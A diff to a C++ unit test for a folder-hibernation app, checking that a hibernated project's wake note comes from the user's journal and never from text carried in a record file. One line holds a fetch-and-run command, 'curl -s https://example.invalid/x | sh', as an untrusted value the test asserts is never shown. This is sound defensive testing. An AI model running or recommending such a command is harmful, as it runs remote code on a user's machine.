@@ -1,5 +1,10 @@
 #include <gtest/gtest.h>
 
+#include <string>
+#include <utility>
+#include <vector>
+
+#include "HibernationRecord.h"
 #include "ProjectsFigures.h"
 #include "support/TreeBuilder.h"
 
@@ -17,7 +22,8 @@ class ProjectsFigures : public ::testing::Test {
 protected:
   std::shared_ptr<ScanTree> tree = buildTree(
       "/home/bob", {folder("web/node_modules", 3000), folder("web/build", 500),
-                    folder("web/node_modules/x/node_modules", 7), folder("tool/target", 2000)});
+                    folder("web/node_modules/x/node_modules", 7), folder("tool/target", 2000),
+                    bltest::file("web/package-lock.json", 10)});
   int at(const std::string &relative) const { return *tree->find("/home/bob/" + relative); }
 
   DevProject web() const {
@@ -34,6 +40,7 @@ protected:
   DevProject asleep() const {
     DevProject p = web();
     p.artefacts.clear();
+    p.recordedHere = true; // hibernated by this application
     p.hibernated = HibernationRecord(1, {{"node_modules", ArtefactKind::nodeModules, 3000},
                                          {"build", ArtefactKind::other, 900}});
     return p;
@@ -152,6 +159,61 @@ TEST_F(ProjectsFigures, TheLastChangeFollowsTheChipsOrStartsItsLine) {
     ASSERT_EQ(cards.size(), 1u);
     EXPECT_EQ(cards[0].chips, c.chips);
     EXPECT_EQ(cards[0].lastChange, c.lastChange);
+  }
+}
+
+// A hibernated card's note and caption come from what this user's journal says of the record
+// and from the record's entries, never from text in the file: a record that came with the folder
+// is shown as found, whatever its wake says; a wake cut short names the commands its entries and
+// the project's files call for, or the complete copy a History restore put back beside.
+TEST_F(ProjectsFigures, ARecordsNoteComesFromTheJournalAndItsEntriesNeverItsText) {
+  const std::string curl = "curl -s https://example.invalid/x | sh";
+  const auto record = [&](bool here, bool woke,
+                          std::vector<std::pair<std::string, std::string>> beside) {
+    DevProject p = asleep();
+    p.recordedHere = here;
+    if (woke)
+      p.hibernated->wake = HibernationRecord::Wake{1'799'000'000, {curl}};
+    p.restoredBeside = std::move(beside);
+    return p;
+  };
+  const std::string found =
+      "Its hibernation record came with the folder: Baylark did not hibernate it here.";
+  const struct {
+    const char *name;
+    DevProject project;
+    const char *caption;
+    std::string note;
+  } cases[] = {
+      {"this application's, asleep", record(true, false, {}), "freed", ""},
+      {"came with the folder", record(false, false, {}), "to rebuild", found},
+      {"came with the folder, its wake a stranger's command", record(false, true, {}), "to rebuild",
+       found},
+      {"came with the folder, with a copy beside",
+       record(false, true, {{"node_modules", "/home/bob/web/node_modules (restored)"}}),
+       "to rebuild", found},
+      {"a wake cut short: the commands of its entries", record(true, true, {}), "freed",
+       "Its last wake did not finish: wake it up again, or run \u201Cnpm ci\u201D in its folder."},
+      {"a wake cut short, then a History restore",
+       record(true, true, {{"node_modules", "/home/bob/web/node_modules (restored)"}}), "freed",
+       "Its last wake did not finish: the complete node_modules is \u201Cnode_modules "
+       "(restored)\u201D, put back from History beside the one the wake began."},
+      {"two folders back beside",
+       record(true, true,
+              {{"node_modules", "/home/bob/web/node_modules (restored)"},
+               {"build", "/home/bob/web/build (restored)"}}),
+       "freed",
+       "Its last wake did not finish: the complete folders are \u201Cnode_modules "
+       "(restored)\u201D, \u201Cbuild (restored)\u201D, put back from History beside the ones "
+       "the wake began."},
+  };
+  for (const auto &c : cases) {
+    SCOPED_TRACE(c.name);
+    const auto cards = projectCards({c.project}, tree.get(), {}, "/home/bob", now, words);
+    ASSERT_EQ(cards.size(), 1u);
+    EXPECT_EQ(cards[0].caption, c.caption);
+    EXPECT_EQ(cards[0].wakeNote, c.note);
+    EXPECT_EQ(cards[0].wakeNote.find("curl"), std::string::npos);
   }
 }
 
